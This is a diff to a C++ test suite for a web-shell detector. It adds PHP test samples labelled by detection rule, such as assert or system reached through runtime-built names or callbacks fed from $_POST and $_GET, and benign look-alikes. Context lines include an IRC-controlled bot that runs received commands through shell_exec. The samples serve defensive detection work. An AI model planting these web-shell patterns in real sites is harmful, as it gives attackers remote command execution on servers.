@@ -271,7 +271,16 @@ TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
         {"php", "<?php class Bot { function ex($c) { return shell_exec($c); }\n"
                 "function run() { $this->s = fsockopen('irc.example', 6667); while ($m = fgets($this->s)) {\n"
                 "$c = substr($m, 5); fputs($this->s, $this->ex($c)); } } }", "php.socket-shell"},
+        {"php", "<?php $a = substr_replace('asxxx', 'sert', 2); $a($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $p = array('a' => 's'); $n = $p['a'] . $p['a'] . $k[2]; $f = $q['x'] . $n . 'rt';\n"
+                "$f(base64_decode($_POST['c']));", "php.runtime-sink-name"},
+        {"php", "<?php function run($a) { $a($_POST['x']); }\nrun('assert');", "php.callback-sink"},
+        {"php", "<?php run('system'); function run($a) { $a($_GET['c']); }", "php.callback-sink"},
+        {"php", "<?php $s = ''; foreach (array($_GET['id']) as $v) { $s .= $v; } ob_start($s);", "php.request-function-name"},
         // Look-alikes.
+        {"php", "<?php $h = 'on_' . $action; $h($_POST);", ""},
+        {"php", "<?php function run($a, $b) { $a($b); } run('strtoupper', $_GET['x']);", ""},
+        {"php", "<?php foreach (array($_GET['id']) as $v) { echo intval($v); }", ""},
         {"php", "<?php if (!$page) { $page = 'home'; } include 'pages/' . $page . '.php';", ""},
         {"php", "<?php if (!isset($lang)) $lang = 'en'; echo $lang;", ""},
         {"php", "<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
